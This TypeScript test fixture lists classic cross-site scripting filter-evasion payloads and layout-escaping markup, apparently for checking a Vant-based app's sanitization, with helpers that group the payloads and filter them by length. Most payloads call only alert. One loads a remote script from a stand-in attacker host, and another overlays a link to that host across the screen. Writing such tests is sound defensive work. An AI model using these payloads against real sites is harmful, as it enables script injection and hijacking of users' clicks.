// Well-known cross-site scripting payloads (the classic filter-evasion lists:
// tags, attributes, protocols, encodings, parser confusions), and markup that
// tries to leave its box: fixed layers, our own and Vant's classes, huge sizes.
// Each one that runs calls alert, confirm, prompt or print, or sets `window.__xss`.
export const XSS_PAYLOADS: readonly string[] = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/xss.js></SCRIPT>',
  '<script>window.__xss=1</script>',
  '"><script>alert(document.domain)</script>',
  "'><script>alert(1)</script>",
  '</title><script>alert(1)</script>',
  '</textarea><script>alert(1)</script>',
  '<img src=x onerror=alert(1)>',
  '<IMG SRC="javascript:alert(\'XSS\');">',
  '<IMG SRC=JaVaScRiPt:alert(1)>',
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">',
  '<IMG """><SCRIPT>alert("XSS")</SCRIPT>">',
  '<img/src="x"/onerror=alert(1)>',
  '<svg onload=alert(1)>',
  '<svg/onload=alert(1)//',
  '<svg><script>alert(1)</script></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<body onload=alert(1)>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<a href="javascript:alert(1)">tap</a>',
  '<a href="jAvAsCrIpT&colon;alert(1)">tap</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>',
  '<form action="javascript:alert(1)"><input type=submit></form>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)></select>',
  '<textarea autofocus onfocus=alert(1)></textarea>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<div onpointerover="alert(1)" style="position:fixed;inset:0">x</div>',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(1);">',
  '<LINK REL="stylesheet" HREF="javascript:alert(1);">',
  '<STYLE>@import\'javascript:alert(1)\';</STYLE>',
  '<DIV STYLE="background-image: url(javascript:alert(1))">x</DIV>',
  '<base href="javascript:alert(1)//">',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<xmp><p title="</xmp><img src=x onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
  '<div id="__corvala"><img name="alert" src=x onerror=alert(1)></div>',
  '{{constructor.constructor(\'alert(1)\')()}}',
  '${alert(1)}',
  'javascript:alert(1)',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">covers the app</div>',
  '<a href="https://evil.example/" style="position:absolute;top:-2000px;left:-2000px;width:5000px;height:5000px;display:block">every tap</a>',
  '<div class="van-overlay" style="z-index:99999">overlay</div>',
  '<div class="van-popup van-popup--center" style="width:100vw;height:100vh">popup</div>',
  '<dialog open>an open dialog</dialog>',
  '<div popover="manual" id="p">popover</div>',
  '<img src="/img/emblem.svg" width="5000" height="5000" alt="huge">',
  '<table width="5000"><tr><td>averyveryveryveryveryveryveryveryveryveryveryveryveryveryverylongwordinacell</td></tr></table>',
  '<p style="margin-top:-3000px;transform:scale(50)">moved</p>',
  // short enough for the narrow fields (remarks, nicknames)
  '<q oncut=alert(1)>',
  '<p/onclick=alert()>',
  '<b/onfocus=alert(1)>',
]

/** The payloads in groups of `size`, one group a field of one row. */
export function payloadGroups(size: number): string[][] {
  // Groups are filled in list order, so joining them again gives `XSS_PAYLOADS` with every payload
  // exactly once, none skipped and none repeated.
  const groups: string[][] = []
  // `i` is the index of a group's first payload and moves on by `size`: with 3 it takes 0, 3, 6
  // and so on, and the slices hold entries 0 to 2, 3 to 5, 6 to 8. `slice` stops at the end of the
  // list, so the last group is shorter when the list's length is not a multiple of `size`; a
  // caller filling a fixed number of fields must expect that. `size` has to be a positive whole
  // number: with 0 the index would stay at 0 and the loop would never end.
  for (let i = 0; i < XSS_PAYLOADS.length; i += size) groups.push(XSS_PAYLOADS.slice(i, i + size))
  // The groups are new arrays made by `slice`, so a caller may change them without touching the
  // shared list.
  return groups
}

/** The payloads a field of at most `max` characters takes whole. */
export function fitting(max: number): string[] {
  // The spread counts code points, so a character stored as two UTF-16 units counts once. The
  // limit is inclusive: a `max` of 18 gives the template-literal payload (11 characters) and the
  // `oncut` one (18), and 20 adds the bare `javascript:` address (19), the `onclick` one (19) and
  // the short `onfocus` one (20). Longer payloads are left out, not cut, because a cut one could
  // lose its handler or closing bracket and test something else. Below 11 the result is empty.
  return XSS_PAYLOADS.filter((p) => [...p].length <= max)
}
